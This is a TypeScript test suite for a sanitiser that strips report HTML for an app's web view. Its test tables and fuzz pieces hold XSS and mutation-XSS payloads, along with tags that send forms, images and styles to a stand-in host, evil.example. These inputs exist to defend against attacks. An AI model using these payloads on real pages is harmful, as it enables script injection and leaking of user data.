/*
 * Runs report pages through prepareReportPage and checks what is left of them. The tables pair a
 * piece of HTML with the HTML expected from it, and a last test builds random pages and checks
 * general rules instead of exact results. Both also sanitise the prepared page once more and
 * require the same text, because the web view parses that text afresh and must arrive at the tree
 * the sanitiser left.
 */
import { NAVIGATION_SAMPLES, OUTSIDE_REQUEST_SAMPLES } from '../../dev-server/seed/reportSamples';
import { elementsUnder, parseHtml, serialiseHtml } from '../platform/htmlTree';
import { prepareReportPage } from './prepareReportHtml';
import { sanitizeReportHtml } from './reportSanitizer';
import { randomFrom } from '../test/seededRandom';

/**
 * Stands for the server that delivered the report. Relative addresses are resolved against it, so
 * `a.png` is expected as this origin followed by `/a.png`, and loads from it are kept.
 */
const API = 'https://api.example.cn';

/** A page as the web view reads it, written out by the same library: the form every prepared page has. */
const asRead = (html: string) => serialiseHtml(parseHtml(html));
/** The page prepared (without the app's style element) for a report served by API. */
const prepared = (html: string) => prepareReportPage(html, API)!.text;

/** A tap on none of these may move the page off the report. */
const STAYS_IN_PLACE: [string, string, string][] = [
  [
    'a link without an address in an SVG inside a link gives way to its text',
    '<a href="https://evil.example/landing"><svg width="300" height="40"><a><text y="25">点此查看</text></a></svg></a>',
    '<a href="https://evil.example/landing"><svg width="300" height="40"><text y="25">点此查看</text></svg></a>',
  ],
  [
    'a link in a table cell inside a link gives way to its text',
    '<a href="https://a.example/"><table><tr><td><a href="https://b.example/">内</a></td></tr></table></a>',
    '<a href="https://a.example/"><table><tbody><tr><td>内</td></tr></tbody></table></a>',
  ],
  ['a declared shadow root goes with its content', '<div><template shadowrootmode="open"><a href="https://evil.example/shadow">链接</a></template></div>', '<div></div>'],
  ['a shadow root in the older spelling', '<div><template shadowroot="closed"><p>x</p></template></div>', '<div></div>'],
  ['an ordinary template stays', '<p>a</p><template><b>x</b></template>', '<p>a</p><template><b>x</b></template>'],
  [
    'a form gives way to its fields, which send nothing',
    '<form action="https://evil.example/steal" method="get"><input name="who"><button formaction="https://evil.example/x" formmethod="post">提交</button></form>',
    '<input name="who"><button>提交</button>',
  ],
];

/** Each would ask another host for something as the page shows. */
const NO_OUTSIDE_REQUESTS: [string, string, string][] = [
  ['an image', '<img src="https://evil.example/a.png" alt="图">', '<img alt="图">'],
  ['a srcset with one outside candidate', '<img src="a.png" srcset="https://evil.example/a2.png 2x, b.png 1x">', `<img src="${API}/a.png">`],
  ['a srcset of the server written tight', '<img srcset="a.png 1x,b.png 2x">', `<img srcset="${API}/a.png 1x, ${API}/b.png 2x">`],
  ['a data image in a srcset, commas and all', '<img srcset="data:image/png;base64,AA,BB 2x">', '<img srcset="data:image/png;base64,AA,BB 2x">'],
  ['a srcset whose descriptors read otherwise', '<img srcset="a.png (x)">', '<img>'],
  ['a picture source', '<picture><source srcset="https://evil.example/p.png"><img alt=""></picture>', '<picture><source><img alt=""></picture>'],
  ['a poster beside a source of the server', `<video poster="https://evil.example/v.png" src="${API}/v.mp4"></video>`, `<video src="${API}/v.mp4"></video>`],
  ['an audio source', '<audio src="https://evil.example/a.mp3" preload="auto"></audio>', '<audio preload="auto"></audio>'],
  ['a text track', '<video><track src="https://evil.example/t.vtt"></video>', '<video><track></video>'],
  ['svg images', '<svg><image href="https://evil.example/i.png"/><image xlink:href="i.png"/></svg>', `<svg><image></image><image xlink:href="${API}/i.png"></image></svg>`],
  ['an svg filter image', '<svg><filter><feImage href="https://evil.example/f.png"/></filter></svg>', '<svg><filter><feImage></feImage></filter></svg>'],
  ['an svg use of another document', '<svg><use href="https://evil.example/s.svg#i"/><use href="#i"/></svg>', '<svg><use></use><use href="#i"></use></svg>'],
  ['an svg paint server elsewhere', '<svg><rect fill="url(https://evil.example/p.svg#p)" stroke="url(#s)"/></svg>', '<svg><rect stroke="url(#s)"></rect></svg>'],
  ['an animation of an address', '<svg><set attributeName="href" to="https://evil.example/x.png"/><animate attributeName="xlink:href" values="a;b"/></svg>', '<svg></svg>'],
  ['an image button', '<input type="image" src="//evil.example/i.png">', '<input type="image">'],
  ['a table background', '<table background="https://evil.example/t.png"><tr><td>x</td></tr></table>', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
  ['a style attribute keeps its other declarations', '<div style="color: red; background: url(https://evil.example/b.png)">x</div>', '<div style="color: red;">x</div>'],
  ['a style attribute left empty goes', '<div style="background: url(https://evil.example/b.png)">x</div>', '<div>x</div>'],
  ['an import in a style element', '<style>@import url(https://evil.example/a.css); p { color: red }</style>', '<style> p { color: red }</style>'],
  ['link elements of every kind', '<link rel="stylesheet" href="https://evil.example/a.css"><link rel="icon" href="/favicon.ico"><p>x</p>', '<p>x</p>'],
  ['a cache manifest', '<html manifest="https://evil.example/m"><body>x</body></html>', '<html><body>x</body></html>'],
  ['a link keeps its address, not its ping', '<a href="https://evil.example/x" ping="https://evil.example/ping">外</a>', '<a href="https://evil.example/x">外</a>'],
  ['an escaped image in the model text', '&lt;img src=&quot;https://evil.example/t.png?who=zhang&quot;&gt;', '<img>'],
];

/** Each page is read by the web view as the tree the sanitiser left, so reading it again changes nothing. */
const READ_AGAIN: [string, string, string][] = [
  ['plaintext shows as preformatted text', '<p>a</p><plaintext><b>x</b></body></html>', '<p>a</p><pre>&lt;b&gt;x&lt;/b&gt;&lt;/body&gt;&lt;/html&gt;</pre>'],
  ['xmp shows as preformatted text', '<xmp><img src=x onerror=alert(1)></xmp>', '<pre>&lt;img src=x onerror=alert(1)&gt;</pre>'],
  ['plaintext inside svg goes', '<svg><plaintext>x</plaintext></svg>', '<svg></svg>'],
  ['noscript goes with its content', '<noscript><img src=x onerror=alert(1)></noscript>y', 'y'],
  ['an svg style keeps its text alone', '<svg><style><a href="x">t</a>.a{}</style></svg>', '<svg><style>t.a{}</style></svg>'],
  ['an svg title keeps no comment', '<svg><title><!--</title><img src onerror=alert(1)>--></title></svg>', '<svg><title></title></svg>'],
  ['a comment in a style sheet that holds markup', '<style>/* <img src=x onerror=alert(1)> */ p{}</style>', '<style>/**/ p{}</style>'],
  ['an element in a namespace it would not be read in again goes', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', '<math><mtext><table></table></mtext></math>'],
  ['nested forms around mathematics', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>', '<math><mtext></mtext></math>'],
  ['a style in an svg foreign object keeps its CSS, its markup escaped', '<svg><foreignObject><style>p::after{content:"<b>"}</style></foreignObject></svg>', '<svg><foreignObject><style>p::after{content:"\\3c b>"}</style></foreignObject></svg>'],
];

/** Values with no ":", "(" or "&" in them: their names alone say whether they stay as they are. */
const READ_BY_NAME: [string, string, string][] = [
  ['an event handler that calls without parentheses', '<img alt="图" onerror=alert`1`><p onclick="go">x</p>', '<img alt="图"><p>x</p>'],
  ['an image taken from the server', '<img src="a.png" poster="p.png">', `<img src="${API}/a.png" poster="${API}/p.png">`],
  ['an svg image taken from the server', '<svg><image href="i.png"/></svg>', `<svg><image href="${API}/i.png"></image></svg>`],
  ['a ping and a form address of the server', '<a href="#ch1" ping="p">甲</a><button formaction="x" formmethod="get">乙</button>', '<a href="#ch1">甲</a><button>乙</button>'],
  ['a srcset of the server', '<img srcset="a.png 2x">', `<img srcset="${API}/a.png 2x">`],
  ['an empty style', '<p style="">x</p><p style="  ">y</p>', '<p>x</p><p>y</p>'],
  [
    'the attributes of an ordinary page stay as they are',
    '<section class="card wide" id="s1" data-module="summary" lang="zh-CN"><a href="#ch1" class="toc">目录</a><area href="m"></section>',
    '<section class="card wide" id="s1" data-module="summary" lang="zh-CN"><a href="#ch1" class="toc">目录</a><area href="m"></section>',
  ],
];

describe('sanitiser', () => {
  // Each group hands its table to the same test, so a new case needs just a row: its name, the
  // HTML going in and the HTML expected out.
  describe.each([
    ['the page stays in place', STAYS_IN_PLACE],
    ['the page asks nothing of another host', NO_OUTSIDE_REQUESTS],
    ['reading the page again finds what the sanitiser left', READ_AGAIN],
    ['an attribute is read by its name whatever its value', READ_BY_NAME],
  ])('%s', (_group, cases) => {
    // Removal goes by the smallest part that can be judged. A style attribute loses one
    // declaration and keeps `color: red;`, but a srcset with one outside candidate goes as a
    // whole, while the `src` beside it stays and is resolved. A kept srcset is written out anew:
    // `a.png 1x,b.png 2x` comes back with both addresses resolved and a space after the comma.
    test.each(cases)('%s', (_case, html, expected) => {
      // Preparing does more than sanitise: in the row with escaped model text, `&lt;img …&gt;`
      // goes in as text and comes out as an `<img>` element without its address. Markup that
      // arrives escaped must therefore meet the same rules as plain markup.
      const page = prepared(html);
      // The expected side goes through the parser and writer too. The rows can then be short
      // fragments, since whatever the parser adds around them appears on both sides.
      expect(page).toBe(asRead(expected));
      // Some markup changes its nesting when it is written out and parsed again, as with forms
      // around mathematics or a comment inside an SVG title. Content that was harmless text the
      // first time could then become an element, so a second pass has to find nothing to change.
      expect(sanitizeReportHtml(page, API)).toBe(page);
    });
  });

  // Both lists are brought to plain HTML strings; the first navigation sample is left out.
  test.each([...OUTSIDE_REQUEST_SAMPLES, ...NAVIGATION_SAMPLES.slice(1).map((sample) => sample.html)])(
    'the stand-in sample %s keeps no address of the other host',
    (html) => {
      // Searches the whole page text, so this is stricter than the tables: there a link may keep
      // an outside address, here even that would fail.
      expect(prepared(html)).not.toContain('evil.example');
    },
  );
});

// Inputs built from pieces that open raw text, namespaces, forms, links and addresses.
const PIECES = [
  '<svg>', '</svg>', '<math>', '<mtext>', '<mglyph>', '<table>', '<td>', '<form>', '</form>', '<style>', '</style>', '<title>',
  '</title>', '<textarea>', '<xmp>', '<plaintext>', '<noscript>', '<template>', '<template shadowrootmode=open>', '<foreignObject>',
  '<desc>', '<a href="https://evil.example/">', '<a>', '</a>', '<img src=//evil.example/x>', '<img src=x onerror=y()>', '<!--', '-->',
  '<p>', '<select>', '<option>', '<font color=red>', '<b>', '"', "'", '<', '>', '/', 'x', ' ', 'url(https://evil.example/)',
  '<div style="background:url(https://evil.example/)">', '<image href=https://evil.example/i>', '@import "https://evil.example/";',
];

/**
 * An `href` on these is followed on a tap, not loaded as the page shows, so it may name another
 * host. Their other attributes get no such exception.
 */
const LINKS = new Set(['a', 'area']);

// The checks below compare `where` with itself when all is well and with a message when not. A
// failure therefore prints the offending part together with the input that caused it, which a bare
// true or false would not.
test('for any input, the page holds nothing that runs or loads from another host, and reads back as written', () => {
  // A fixed seed gives the same sequence of pages in each run, so a failure can be repeated.
  // Changing the seed, the PIECES or the order of the draws gives other pages.
  const next = randomFrom(54);
  for (let run = 0; run < 2000; run += 1) {
    let html = '';
    // Stops at 80 characters or when a draw gives 0, whichever comes first. The length is tested
    // before a piece is added, so a page of 79 characters can still grow past 80, and a 0 on the
    // first draw tests the empty page. Pieces are joined without regard to sense, which is how
    // unclosed tags and quotes that swallow later pieces come about.
    while (html.length < 80 && next(16) !== 0) html += PIECES[next(PIECES.length)];
    const page = prepared(html);
    // Quoted as JSON, the input shows its own quotes escaped and can be pasted into a new table
    // row.
    const where = JSON.stringify(html);
    expect(sanitizeReportHtml(page, API) === page ? where : `read differently: ${where}`).toBe(where);
    // Looks at the parsed tree, not the text: an escaped tag is harmless in the text, and a search
    // for its name would report it wrongly.
    for (const element of elementsUnder(parseHtml(page))) {
      expect(['script', 'iframe', 'link', 'noscript', 'plaintext', 'xmp', 'form'].includes(element.tagName) ? `${element.tagName} from ${where}` : where).toBe(where);
      for (const { name, value } of element.attrs) {
        // Counts a mention of the host in whatever attribute it stands, even one that loads
        // nothing, because an unclosed quote in the input can carry an address into an unexpected
        // place.
        const outside = value.includes('evil.example') && !(LINKS.has(element.tagName) && name === 'href');
        // `shadowrootmode` is refused by name alone, since a template that kept it could turn into
        // a shadow root when the web view reads the page.
        expect(/^on/i.test(name) || outside || name === 'shadowrootmode' ? `${name}="${value}" from ${where}` : where).toBe(where);
      }
      if (element.tagName === 'style') {
        // The content of a style element is held in child nodes, out of reach of the attribute
        // checks. Nodes without a `value` add nothing to the text.
        const text = element.childNodes.map((node) => ('value' in node ? node.value : '')).join('');
        // Besides the host, this refuses a `<` followed by a letter, `!`, `/` or `?`, which would
        // open a tag or comment if the CSS were read as markup, as it is inside SVG. `a < b`
        // passes, and so does `\3c b>`, the escaped form the sanitiser writes.
        expect(/evil\.example|<[A-Za-z!/?]/.test(text) ? `style ${text} from ${where}` : where).toBe(where);
      }
    }
  }
});
